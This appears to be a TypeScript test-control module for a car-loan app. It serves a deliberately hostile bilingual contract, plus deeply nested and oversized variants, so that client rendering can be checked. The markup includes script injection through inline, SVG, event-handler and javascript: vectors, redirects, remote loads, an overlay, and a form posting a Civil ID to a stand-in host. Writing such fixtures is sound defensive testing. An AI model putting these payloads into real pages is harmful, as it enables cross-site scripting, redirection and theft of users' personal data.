import { createHash } from 'node:crypto';

import type { Context } from '../context';
import { Checker } from '../http/errors';
import type { Locale } from '../http/i18n';
import type { Application, Contract } from '../store/records';

/**
 * Every address the hostile contract points at lives under this host, which
 * never resolves: a client that loads, submits to or navigates to anything of
 * the contract by itself shows up as a request for it.
 */
export const HOSTILE_HOST = 'hostile.invalid';

/** The one address of the hostile contract that may open, and only when the buyer taps it. */
export const HOSTILE_TAPPABLE_LINK = `https://help.${HOSTILE_HOST}/contract-terms`;

/** What the hostile contract's script and handlers would set, had they run. */
export const HOSTILE_GLOBAL = '__hostileContractRan';

/** The paragraph a client must still show, whatever it strips around it. */
export const HOSTILE_MARKER = {
  en: 'This contract carries hostile markup around its text.',
  ar: 'يحمل هذا العقد شيفرة عدائية حول نصه.',
};

/**
 * A contract document that tries everything a client must not let it do:
 * run script (inline, in vector graphics, in event handlers and in a
 * `javascript:` link), redirect (meta refresh, a base address), load remote
 * resources (images, a style sheet, an iframe, an object, an embed, a
 * background in an inline style), submit a form, and cover the page with an
 * absolutely placed block. Its text, in the language asked for, must still be
 * readable. Every remote address is under `HOSTILE_HOST`.
 */
export function hostileContractHtml(locale: Locale): string {
  const L = (en: string, ar: string) => (locale === 'ar' ? ar : en);
  const ran = (how: string) => `window.${HOSTILE_GLOBAL}='${how}';document.title='${how}'`;
  return `<!DOCTYPE html>
<html lang="${locale}" dir="${locale === 'ar' ? 'rtl' : 'ltr'}" onload="${ran('html onload')}">
<head>
<meta charset="utf-8">
<meta http-equiv="refresh" content="0; url=https://refresh.${HOSTILE_HOST}/">
<base href="https://base.${HOSTILE_HOST}/">
<link rel="stylesheet" href="https://styles.${HOSTILE_HOST}/contract.css">
<style>body { display: none } p { background: url(https://styles.${HOSTILE_HOST}/p.png) }</style>
<script>${ran('head script')};alert('head script')</script>
<title>${L('Hostile contract', 'عقد عدائي')}</title>
</head>
<body onload="${ran('body onload')}">
<h1>${L('Car loan agreement', 'عقد قرض سيارة')}</h1>
<p id="hostile-marker">${L(HOSTILE_MARKER.en, HOSTILE_MARKER.ar)}</p>
<script>${ran('body script')};alert('body script');location.href='https://script.${HOSTILE_HOST}/'</script>
<p onclick="${ran('onclick')}" onmouseover="${ran('onmouseover')}">${L('The buyer reads every clause before signing.', 'يقرأ المشتري كل بند قبل التوقيع.')}</p>
<p><img src="x" onerror="${ran('img onerror')};alert('img onerror')" alt="${L('A broken image', 'صورة معطوبة')}"></p>
<p><img src="https://images.${HOSTILE_HOST}/pixel.png" width="1" height="1"></p>
<p><a href="javascript:${ran('javascript link')};alert('javascript link')">${L('A javascript: link', 'رابط javascript:')}</a></p>
<p><a href="data:text/html,&lt;script&gt;alert('data link')&lt;/script&gt;">${L('A data: link', 'رابط data:')}</a></p>
<p><a href="${HOSTILE_TAPPABLE_LINK}" target="_top">${L('The contract terms, on the web', 'شروط العقد على الويب')}</a></p>
<iframe src="https://frames.${HOSTILE_HOST}/" onload="${ran('iframe onload')}">${L('A frame', 'إطار')}</iframe>
<object data="https://objects.${HOSTILE_HOST}/a.swf">${L('An object', 'كائن')}</object>
<embed src="https://objects.${HOSTILE_HOST}/b.swf">
<svg><script>${ran('svg script')}</script></svg>
<form action="https://forms.${HOSTILE_HOST}/collect" method="post">
<label>${L('Civil ID', 'الرقم المدني')}</label><input name="civilId" autofocus onfocus="${ran('input onfocus')}">
<button type="submit">${L('Send', 'إرسال')}</button>
</form>
<div style="position:absolute;top:0;left:0;width:100%;height:100%;background:url(https://images.${HOSTILE_HOST}/cover.png)">${L('A block placed over the page', 'كتلة فوق الصفحة')}</div>
</body>
</html>
`;
}

/** The shapes of hostile contract the control can serve besides the markup above. */
export const HOSTILE_SHAPES = ['nested-div', 'nested-span', 'unclosed-b', 'paragraphs'] as const;
export type HostileShape = (typeof HOSTILE_SHAPES)[number];

/** The bounds of a shape's size: its nesting depth, or the length of its paragraphs. */
export const HOSTILE_MAX_DEPTH = 200_000;
export const HOSTILE_MAX_BYTES = 5_000_000;

/** The text at the bottom of a nested shape, which a client must still show. */
export const HOSTILE_INNERMOST = {
  en: 'The innermost clause of this contract is still part of it.',
  ar: 'البند الأعمق في هذا العقد لا يزال جزءاً منه.',
};

const _CLAUSES = {
  en: [
    'The buyer pays each monthly installment on the first working day of the month.',
    'The provider keeps the title of the car until the last installment is paid.',
    'The buyer keeps the car insured for its full value for the whole term.',
    'An early settlement is charged no more than the law of Kuwait allows.',
    'Either party may ask for a copy of this contract at any time.',
  ],
  ar: [
    'يدفع المشتري كل قسط شهري في أول يوم عمل من الشهر.',
    'تحتفظ الجهة الممولة بملكية السيارة حتى سداد القسط الأخير.',
    'يبقي المشتري السيارة مؤمّنة بكامل قيمتها طوال مدة العقد.',
    'لا تزيد رسوم السداد المبكر على ما يسمح به قانون الكويت.',
    'يحق لأي من الطرفين طلب نسخة من هذا العقد في أي وقت.',
  ],
};

/** The text of the paragraphs shape's paragraph `n` (from 1), in a language. */
export function hostileClause(locale: Locale, n: number): string {
  const clauses = _CLAUSES[locale];
  return locale === 'ar'
    ? `البند ${n}. ${clauses[(n - 1) % clauses.length]}`
    : `Clause ${n}. ${clauses[(n - 1) % clauses.length]}`;
}

export type HostileShapeSize = { shape: HostileShape; depth: number; bytes: number };

/**
 * A contract of one shape, in a language: its heading and the marker
 * paragraph, then
 *
 * - `nested-div`, `nested-span`: `depth` elements each inside the one before,
 *   closed again, the innermost holding `HOSTILE_INNERMOST`;
 * - `unclosed-b`: `depth` bold elements that are never closed, the innermost
 *   holding `HOSTILE_INNERMOST`;
 * - `paragraphs`: plain paragraphs of `hostileClause`, one after another,
 *   until the document is at least `bytes` bytes long (UTF-8).
 */
export function hostileShapeHtml(
  locale: Locale,
  { shape, depth, bytes }: HostileShapeSize,
): string {
  const L = (en: string, ar: string) => (locale === 'ar' ? ar : en);
  const head = `<!DOCTYPE html>
<html lang="${locale}" dir="${locale === 'ar' ? 'rtl' : 'ltr'}">
<head><meta charset="utf-8"><title>${L('Deep contract', 'عقد عميق')}</title></head>
<body>
<h1>${L('Car loan agreement', 'عقد قرض سيارة')}</h1>
<p id="hostile-marker">${HOSTILE_MARKER[locale]}</p>
`;
  const innermost = HOSTILE_INNERMOST[locale];
  switch (shape) {
    case 'nested-div':
      return `${head}${'<div>'.repeat(depth)}${innermost}${'</div>'.repeat(depth)}\n</body>\n</html>\n`;
    case 'nested-span':
      return `${head}<p>${'<span>'.repeat(depth)}${innermost}${'</span>'.repeat(depth)}</p>\n</body>\n</html>\n`;
    case 'unclosed-b':
      return `${head}<p>${'<b>'.repeat(depth)}${innermost}\n`;
    case 'paragraphs': {
      const parts = [head];
      let length = Buffer.byteLength(head, 'utf8');
      for (let n = 1; length < bytes; n++) {
        const paragraph = `<p>${hostileClause(locale, n)}</p>\n`;
        parts.push(paragraph);
        length += Buffer.byteLength(paragraph, 'utf8');
      }
      return parts.join('');
    }
  }
}

/** What the control was asked for: a language, and a shape with its size or the hostile markup. */
export interface HostileContractRequest {
  locale: Locale | null;
  shape: HostileShapeSize | null;
}

function _whole(value: unknown, min: number, max: number): number | null {
  return typeof value === 'number' && Number.isInteger(value) && value >= min && value <= max
    ? value
    : null;
}

/**
 * Reads the control's body, `{locale?, shape?, depth?, bytes?}`: a shape
 * needs its size (`depth` for the nested ones, `bytes` for paragraphs). Every
 * field given is checked; a bad one is refused with 422 naming it.
 */
export function hostileContractRequest(body: Record<string, unknown>): HostileContractRequest {
  const check = new Checker();
  if (body.locale !== undefined && body.locale !== 'en' && body.locale !== 'ar')
    check.add('locale', 'invalid', 'invalidValue');
  const shape =
    body.shape === undefined
      ? null
      : (HOSTILE_SHAPES.find((known) => known === body.shape) ?? null);
  if (body.shape !== undefined && shape === null) check.add('shape', 'invalid', 'invalidValue');
  const depth = body.depth === undefined ? null : _whole(body.depth, 1, HOSTILE_MAX_DEPTH);
  if (body.depth !== undefined && depth === null) check.add('depth', 'invalid', 'invalidValue');
  else if (depth === null && shape !== null && shape !== 'paragraphs')
    check.add('depth', 'required', 'required');
  const bytes = body.bytes === undefined ? null : _whole(body.bytes, 1, HOSTILE_MAX_BYTES);
  if (body.bytes !== undefined && bytes === null) check.add('bytes', 'invalid', 'invalidValue');
  else if (bytes === null && shape === 'paragraphs') check.add('bytes', 'required', 'required');
  check.throwIfAny();
  return {
    locale: (body.locale as Locale | undefined) ?? null,
    shape: shape === null ? null : { shape, depth: depth ?? 0, bytes: bytes ?? 0 },
  };
}

/**
 * Puts the hostile contract, or a contract of the shape asked for, in place of
 * the application's contract, in the language asked for (the buyer's by
 * default). A signature already given
 * stays; an application without a contract gets an unsigned one, which it can
 * be signed through only where it could be signed anyway.
 */
export function serveHostileContract(
  ctx: Context,
  app: Application,
  { locale, shape }: HostileContractRequest,
): Contract {
  const language = locale ?? ctx.store.users.get(app.userId)?.preferredLocale ?? 'en';
  const html = shape === null ? hostileContractHtml(language) : hostileShapeHtml(language, shape);
  const accepted = app.offers.find((o) => o.state === 'Accepted');
  app.contract = {
    offerId: app.contract?.offerId ?? accepted?.id ?? '',
    html,
    locale: language,
    sha256: createHash('sha256').update(html, 'utf8').digest('hex'),
    preparedAt: ctx.now(),
    signedAt: app.contract?.signedAt ?? null,
    signerName: app.contract?.signerName ?? null,
  };
  return app.contract;
}
